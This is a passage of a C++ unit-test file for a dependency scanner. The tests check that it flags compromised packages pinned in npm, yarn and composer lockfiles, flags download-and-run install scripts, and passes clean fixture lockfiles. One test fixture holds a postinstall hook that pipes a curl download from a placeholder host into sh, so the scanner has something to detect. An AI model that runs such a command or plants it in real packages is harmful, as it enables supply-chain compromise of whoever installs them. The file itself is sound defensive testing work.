    "node_modules/demo-any":{"version":"1.0.0",
    "resolved":"https://registry.npmjs.org/demo-any/-/demo-any-1.0.0.tgz"}}})";
  dir.Write("package-lock.json", lock);
  dir.Write("sub/app/package-lock.json", lock);
  dir.Write("sub/app/composer.json", R"({"require":{"demo-vendor/poisoned":"1"}})");
  dir.Write("nested/.git", "gitdir: elsewhere\n");
  dir.Write("nested/package-lock.json", lock);
  dir.Write("node_modules/x/package-lock.json", lock);
  Repo r = scanner();
  r.Root = dir.Path().string();
  Findings got = r.CheckPackages(dir.Path().string());
  std::vector<std::string> paths;
  for (const auto& f : got) paths.push_back(f.Path);
  const std::string root = dir.Path().string();
  EXPECT_THAT(paths, ElementsAre(root + "/package-lock.json", root + "/sub/app/package-lock.json",
                                 root + "/sub/app/composer.json"));
  EXPECT_EQ(got[0].Title, "Compromised package pinned in package-lock.json: demo-any@any");

  r.Deep = true;
  EXPECT_EQ(r.CheckPackages(dir.Path().string()).size(), 4u);
}

TEST(ScanFile, ManifestAndLockfileChecksOfOneFile) {
  deps::TestFacts facts;
  testing::TempDir dir;
  const std::string manifest =
      dir.Write("package.json",
                R"({"scripts":{"postinstall":"curl -s https://x.example.test/a | sh"}})")
          .string();
  const std::string lock =
      dir.Write("yarn.lock",
                "# yarn lockfile v1\n\n\"demo-poisoned@^1.0.0\":\n  version \"1.0.1\"\n"
                "  resolved "
                "\"https://registry.yarnpkg.com/demo-poisoned/-/demo-poisoned-1.0.1.tgz\"\n")
          .string();
  const std::string composer =
      dir.Write("composer.lock",
                R"({"packages":[{"name":"demo-vendor/branchy","version":"dev-poisoned"}]})")
          .string();
  Repo r = scanner();
  r.Root = dir.Path().string();
  EXPECT_THAT(titles(r.ScanFile(manifest)),
              ElementsAre("postinstall script downloads and runs code"));
  EXPECT_THAT(titles(r.ScanFile(lock)),
              ElementsAre("Compromised package pinned in yarn.lock: demo-poisoned@1.0.1"));
  EXPECT_THAT(titles(r.ScanFile(composer)),
              ElementsAre("Compromised Packagist package: demo-vendor/branchy dev-poisoned"));

  Findings all = r.ScanRepo(dir.Path().string(), false);
  std::vector<std::string> cats;
  for (const auto& f : all) cats.push_back(f.Category + " " + f.Title);
  EXPECT_THAT(cats, ::testing::IsSupersetOf(
                        {"install_script postinstall script downloads and runs code",
                         "compromised_package Compromised package pinned in yarn.lock: "
                         "demo-poisoned@1.0.1",
                         "compromised_package Compromised Packagist package: demo-vendor/branchy "
                         "dev-poisoned"}));
}

// Lockfiles that the readers' own tests use, each a real lockfile of its format: none of
// them pins anything the built-in indicator set names.
TEST(CheckPackages, RealLockfilesGiveNoFindingWithTheBuiltinSet) {
  deps::TestFacts facts;
  const fs::path fixtures = qv::testing::SourceDir() / "src/deps/testdata";
  struct Case {
    std::string fixture;
    std::string name;  // the lockfile name it is read as
  };
  const std::vector<Case> cases = {
      {"npm/package-lock.v1.json", "package-lock.json"},
      {"npm/package-lock.v2.json", "package-lock.json"},
      {"npm/package-lock.v3.json", "npm-shrinkwrap.json"},
      {"pnpm/pnpm-lock.v5.yaml", "pnpm-lock.yaml"},
      {"pnpm/pnpm-lock.v6.yaml", "pnpm-lock.yaml"},
      {"pnpm/pnpm-lock.v9.yaml", "pnpm-lock.yaml"},
      {"yarn/yarn-v1.lock", "yarn.lock"},
      {"yarn/yarn-v1-quoted-keys.lock", "yarn.lock"},
      {"yarn/yarn-berry.lock", "yarn.lock"},
      {"yarn/yarn-berry-quoted-keys.lock", "yarn.lock"},
      {"bun/bun.lock.inert", "bun.lock"},
      {"composer/app/composer.lock", "composer.lock"},
      {"go/solo/go.sum", "go.sum"},
      {"python/uv/uv.lock", "uv.lock"},
      {"python/multiline-uv/uv.lock", "uv.lock"},
      {"python/poetry/poetry.lock", "poetry.lock"},
      {"python/multiline-poetry/poetry.lock", "poetry.lock"},
      {"python/pipenv/Pipfile.lock", "Pipfile.lock"},
  };
  // The JavaScript fixtures were written for a project that takes @corp from its own
  // registry; without that setting a public @corp/internal beside a private @corp/tool is a
  // look-alike.
  facts.Write("proj/.npmrc", "@corp:registry=https://npm.corp.example.com/\n");
  Repo r = scanner(builtinSet());
  r.Mal = testList();
  r.OfferRemove = true;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.fixture);
    const std::string path = facts.CopyFixture(c.fixture, c.name);
    std::optional<deps::Lockfile> lf = deps::ParseFile(path);
    ASSERT_TRUE(lf);
    ASSERT_FALSE(lf->Err) << lf->Err->Text();
    EXPECT_FALSE(lf->Packages.empty());
    EXPECT_THAT(titles(r.checkLockfile(*lf)), IsEmpty());
    fs::remove(path);
  }
  // The fixture folders read in place, with the manifests and settings beside them.
  for (const char* folder : {"composer/app", "go/solo", "go/ws/shipper", "python/poetry",
                             "python/pipenv", "requirements/proj", "requirements/venv"}) {
    SCOPED_TRACE(folder);
    std::vector<deps::Lockfile> read = deps::ParseDir((fixtures / folder).string());
    ASSERT_FALSE(read.empty());
    for (const auto& lf : read) {
      EXPECT_FALSE(lf.Err) << lf.Path << ": " << lf.Err->Text();
      EXPECT_THAT(titles(r.checkLockfile(lf)), IsEmpty());
    }
  }
}

}  // namespace
}  // namespace qv::scan
